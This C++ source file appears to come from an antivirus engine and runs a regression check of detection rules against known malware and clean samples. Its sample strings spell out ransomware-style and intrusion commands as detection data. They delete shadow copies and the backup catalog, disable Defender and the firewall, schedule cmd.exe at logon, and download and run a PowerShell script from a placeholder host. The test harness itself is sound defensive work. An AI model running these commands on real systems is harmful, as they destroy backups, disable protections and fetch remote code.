/*
 * Checks the antivirus engine against a list of samples whose verdicts are known. At engine start
 * the default samples and manifest are put on disk, unless the user has edited the manifest. A run
 * loads the manifest, judges its rows in order, adds each verdict to the counters and only then
 * replaces the stored result. The first row that cannot be judged ends the run, so a result is
 * written only for a whole manifest. The summary reads the manifest and the last result afresh and
 * judges nothing.
 */
#include "internal/avengine/regression.h"

#include <algorithm>
#include <mutex>

#include <fmt/format.h>

#include "base/clock.h"
#include "base/json_record.h"
#include "base/mutex.h"
#include "base/text.h"
#include "base/winpath.h"
#include "internal/actlog/actlog.h"
#include "internal/avengine/engine.h"
#include "internal/avengine/inspect.h"
#include "internal/avengine/rules.h"
#include "platform/fs.h"

namespace veltrane::av::engine {

VELTRANE_JSON(RegressionItem, path, expected, actual, note, malware, hit, (virtual_, "virtual"))
VELTRANE_JSON(RegressionResult, ranAt, total, disk, (virtual_, "virtual"), expectedMalware, expectedClean,
              detectedMalware, suspiciousHits, falseNegatives, falsePositives, cleanWarnings, pass, entries)
VELTRANE_JSON(RegressionSummaryInfo, manifestCount, diskCount, virtualCount, manifestError, lastResult)

namespace {

// Verdicts are compared as text: levelOf must return exactly this word for malware, or no item is
// counted as such.
constexpr std::string_view kMalware = "malware";
constexpr std::string_view kClean = "clean";

struct diskSample {
  std::string_view name, content;
};
constexpr diskSample kStaticMalware{"static-malware-pattern.txt",
                                    "# 静态回归样本，不可执行，仅用于匹配内置规则\n"
                                    "vssadmin delete shadows /all /quiet\n"
                                    "recoveryenabled no\n"};
constexpr diskSample kCleanText{"clean-sample.txt",
                                "这是一份干净回归样本，用于检查误报。\n"
                                "普通文本，不含可执行代码。\n"};
constexpr diskSample kCleanScript{"clean-normal-script.ps1",
                                  "# 正常运维脚本，只列目录，不含下载/解码/动态执行\n"
                                  "Get-ChildItem -Path $env:TEMP -File | Sort-Object LastWriteTime -Descending | "
                                  "Select-Object -First 20\n"};

// Two runs may overlap; each writes the whole temporary file before the rename.
Mutex& resultWriteMu() {
  static Mutex mu;
  return mu;
}

// The column order is the one parseRegressionManifest reads back. It splits on tabs and line ends,
// so a path or note holding either would break the row.
std::string row(std::string_view expected, std::string_view path, std::string_view note) {
  return fmt::format("{}\t{}\t{}\n", expected, path, note);
}

// The two rows every default manifest began with; a manifest holding exactly these is ours.
std::string twoRowDefault() {
  // Compared byte for byte with a manifest that has no marker beside it; after a change here such
  // an old manifest would pass for the user's and stay unrefreshed. It also opens the current
  // default.
  return row(kMalware, kStaticMalware.name, "静态勒索前置关键词") + row(kClean, kCleanText.name, "干净文本");
}

// Only a name that is free: a sample the user changed or replaced stays as it is.
Status writeSample(const std::string& dir, std::string_view name, std::string_view content) {
  std::string path = winpath::Join(dir, name);
  // Lstat sees the link itself, so a link under this name counts as taken even when its target is
  // gone.
  if (platform::fs::Lstat(path)) return Ok();
  return platform::fs::WriteFileAtomic(path, content, 0644);
}

// manifest.tsv first: should the start end between the two, the manifest equals the default and
// the next start writes the marker again.
Status writeDefaultManifest(std::string_view body) {
  if (auto s = platform::fs::WriteFileAtomic(regressionManifestFile(), body, 0644); !s) return s;
  return platform::fs::WriteFileAtomic(regressionMarkerFile(), body, 0644);
}

std::string verdictOf(int score) {
  std::string level = levelOf(score);
  return level.empty() ? std::string(kClean) : level;
}

Result<std::string> judgeVirtual(const std::vector<virtualSample>& samples, const std::string& path) {
  // The caller has checked the prefix; without it this would cut off the start of a name. A bare
  // "virtual:" leaves an empty name, which no sample has, and fails.
  std::string_view name = std::string_view(path).substr(kVirtualPrefix.size());
  auto it = std::find_if(samples.begin(), samples.end(), [&](const virtualSample& v) { return v.Name == name; });
  if (it == samples.end()) return Fail("清单引用了不存在的内存样本：" + path);
  ruleMatch m = matchRules(text::ToLower(it->Content), "", false);
  return m.best.empty() ? std::string(kClean) : verdictOf(m.score);
}

// Only a regular file inside samples, never through a link: the row's spelling was checked when
// the manifest loaded, the place it resolves to is checked here.
Result<std::string> judgeDisk(const std::string& samplesDir, const std::string& path) {
  std::string full = winpath::Join(samplesDir, path);
  auto info = platform::fs::Lstat(full);
  // A row "." names the samples folder itself and ends here as missing.
  if (!info || info->IsDir()) return Fail("回归样本不存在：" + path);
  if (!info->IsFile()) return Fail("回归样本不是普通文件（链接不跟随）：" + path);
  // A plain file can still be reached through a linked folder: samples\sub\x.txt passes the
  // spelling check while its real place is elsewhere. Both ends are resolved, so a link above
  // samples changes them alike and does not matter.
  auto root = platform::fs::Canonical(samplesDir);
  auto where = platform::fs::Canonical(full);
  if (!winpath::IsUnder(full, samplesDir) || !root || !where || !winpath::IsUnder(*where, *root)) {
    return Fail("回归样本路径必须是 samples 下的相对路径：" + path);
  }
  auto f = inspect(full, info->size);
  return f ? f->level : std::string(kClean);
}

// Needs malware and hit already set. A suspicious verdict lands in suspiciousHits whatever was
// expected: for a malware row it is also a falseNegative, for a clean row only a cleanWarning and
// no falsePositive.
void count(RegressionResult& r, const RegressionItem& it) {
  ++r.total;
  ++(it.virtual_ ? r.virtual_ : r.disk);
  bool wantMalware = it.expected == kMalware;
  ++(wantMalware ? r.expectedMalware : r.expectedClean);
  if (it.malware) {
    ++r.detectedMalware;
  } else if (it.hit) {
    ++r.suspiciousHits;
  }
  if (wantMalware && !it.malware) ++r.falseNegatives;
  if (!wantMalware && it.malware) ++r.falsePositives;
  if (!wantMalware && !it.malware && it.hit) ++r.cleanWarnings;
}

}  // namespace

// The create error is dropped. The three file names below are built through here, so asking for
// one also creates the folder.
std::string regressionDir() {
  std::string dir = winpath::Join(DataDir(), "regression");
  (void)platform::fs::MkdirAll(dir, 0755);
  return dir;
}

std::string regressionSamplesDir() {
  std::string dir = winpath::Join(regressionDir(), "samples");
  (void)platform::fs::MkdirAll(dir, 0755);
  return dir;
}

std::string regressionManifestFile() { return winpath::Join(regressionDir(), "manifest.tsv"); }
std::string regressionResultFile() { return winpath::Join(regressionDir(), "result.json"); }
std::string regressionMarkerFile() { return winpath::Join(regressionDir(), "manifest.default"); }

std::vector<virtualSample> virtualSamples() {
  // Names, verdicts, notes and order all go into the default manifest, so a change here refreshes
  // unedited manifests at the next start. An edited manifest that names a removed sample makes the
  // whole run fail in judgeVirtual.
  return {
      {"eicar-test.txt", "malware", "EICAR 标准反病毒测试串（只在内存里拼）", eicarText()},
      {"ransom-shadow.txt", "malware", "删卷影 + 关系统恢复", "vssadmin delete shadows /all /quiet\nrecoveryenabled no\n"},
      {"ransom-wmic.txt", "malware", "WMIC 删卷影", "wmic shadowcopy delete /nointeractive\n"},
      {"ransom-backup.txt", "malware", "删备份目录", "wbadmin delete catalog -quiet\n"},
      {"defender-off.txt", "malware", "关 Defender 实时防护", "Set-MpPreference -DisableRealtimeMonitoring $true\n"},
      {"firewall-off.txt", "malware", "关防火墙 + 写计划任务",
       "netsh advfirewall set allprofiles state off\nschtasks /create /tn Updater /tr cmd.exe /sc onlogon\n"},
      {"ps-delivery.txt", "malware", "编码命令 + 网络拉脚本 + Base64 载荷",
       "powershell -encodedcommand ZQBjAGgAbwA=\n"
       "IEX (New-Object Net.WebClient).DownloadString('http://example.invalid/a.ps1')\n"
       "[Convert]::FromBase64String($b)\n"},
      {"plain-text.txt", "clean", "普通中文文本", "这是一段普通文本，用来确认引擎不会对正常内容报毒。\n"},
      {"build-info.txt", "clean", "Go 编译产物里的构建信息片段",
       "go build id: \"a1b2c3d4e5f6\"\nruntime.main\nruntime.goexit\n"},
      {"ps-module.txt", "clean", "正常 PowerShell 模块（应只给可疑提示）",
       "function Get-SshSession { param($Name) }\nInvoke-Expression $scriptBlock\n"},
      {"urls.txt", "clean", "普通网址清单", "https://www.wikipedia.org/\nhttps://www.mozilla.org/\n"},
  };
}

Status writeDefaultDiskSamples() {
  std::string dir = regressionSamplesDir();
  for (const diskSample& s : {kStaticMalware, kCleanText, kCleanScript}) {
    if (auto st = writeSample(dir, s.name, s.content); !st) return st;
  }
  return Ok();
}

std::string defaultManifestBody() {
  std::string body = twoRowDefault();
  // A row whose file is missing would end every run with an error, so the script is listed only
  // when it is there.
  if (platform::fs::Exists(winpath::Join(regressionSamplesDir(), kCleanScript.name))) {
    body += row(kClean, kCleanScript.name, "正常运维脚本");
  }
  for (const virtualSample& v : virtualSamples()) body += row(v.Expected, v.ManifestPath(), v.Note);
  return body;
}

Status EnsureDefaultRegression() {
  std::string manifest = regressionManifestFile();
  (void)writeDefaultDiskSamples();  // a sample that cannot be written shows up in the next run
  // Built after the samples are written: the body depends on whether the script file now exists.
  std::string def = defaultManifestBody();
  auto current = platform::fs::ReadFile(manifest);
  if (!current) {
    // Only a missing manifest is replaced: one that cannot be read now may still hold edits.
    if (!current.error().Is(Errc::kNotFound)) return Fail(current.error());
    return writeDefaultManifest(def);
  }
  auto marker = platform::fs::ReadFile(regressionMarkerFile());
  if (*current == def) {
    // The manifest is current but the marker is missing or older; left so, the next change of the
    // default would take this manifest for an edited one.
    if (!marker || *marker != def) return platform::fs::WriteFileAtomic(regressionMarkerFile(), def, 0644);
    return Ok();
  }
  // With a marker, equal texts mean the manifest is still as it was written. Without one, only the
  // two-row text counts as ours. Anything else is left as it stands.
  bool unchanged = marker ? *current == *marker : *current == twoRowDefault();
  if (unchanged) return writeDefaultManifest(def);
  return Ok();
}

manifestRows LoadRegressionManifest() {
  auto body = platform::fs::ReadFile(regressionManifestFile());
  if (!body) return {{}, Error("回归清单不存在：av/regression/manifest.tsv")};
  return parseRegressionManifest(*body);
}

Result<RegressionResult> RunRegression() {
  manifestRows m = LoadRegressionManifest();
  if (m.error) return Fail(*m.error);
  RegressionResult r;
  r.ranAt = clock::Now();
  std::vector<virtualSample> builtin = virtualSamples();
  std::string samplesDir = regressionSamplesDir();
  for (const RegressionSample& s : m.rows) {
    RegressionItem it{.path = s.path, .expected = s.expected, .note = s.note};
    it.virtual_ = s.path.starts_with(kVirtualPrefix);
    auto actual = it.virtual_ ? judgeVirtual(builtin, s.path) : judgeDisk(samplesDir, s.path);
    if (!actual) return Fail(actual.error());
    it.actual = std::move(*actual);
    it.malware = it.actual == kMalware;
    // hit covers both suspicious and malware. count reads these flags, so they are set first, and
    // the item is moved away only after it.
    it.hit = it.actual != kClean;
    count(r, it);
    r.entries.push_back(std::move(it));
  }
  // Warnings on clean samples do not fail a run, but malware judged merely suspicious does, as
  // count books it under falseNegatives. A manifest without rows passes with zeros.
  r.pass = r.falseNegatives == 0 && r.falsePositives == 0;

  auto body = json::EncodeIndent(r);
  if (!body) return Fail(body.error());
  {
    MutexLock lk(resultWriteMu());
    if (auto st = platform::fs::WriteFileAtomic(regressionResultFile(), *body, 0644); !st) return Fail(st.error());
  }
  actlog::Add("杀毒", fmt::format("回归自检完成：{}，漏报 {}，误报 {}", r.pass, r.falseNegatives, r.falsePositives));
  return r;
}

std::optional<RegressionResult> LoadRegressionResult() {
  auto body = platform::fs::ReadFile(regressionResultFile());
  if (!body) return std::nullopt;
  RegressionResult r;
  if (!json::Decode(*body, r)) return std::nullopt;
  return r;
}

RegressionSummaryInfo RegressionSummary() {
  manifestRows m = LoadRegressionManifest();
  RegressionSummaryInfo s;
  s.manifestCount = static_cast<int64_t>(m.rows.size());
  s.virtualCount = std::count_if(m.rows.begin(), m.rows.end(),
                                 [](const RegressionSample& r) { return r.path.starts_with(kVirtualPrefix); });
  // Derived rather than counted, so the two add up to manifestCount. After a too long line they
  // cover the rows before it. lastResult may come from a run on an earlier manifest.
  s.diskCount = s.manifestCount - s.virtualCount;
  if (m.error) s.manifestError = m.error->text();
  s.lastResult = LoadRegressionResult();
  return s;
}

}  // namespace veltrane::av::engine
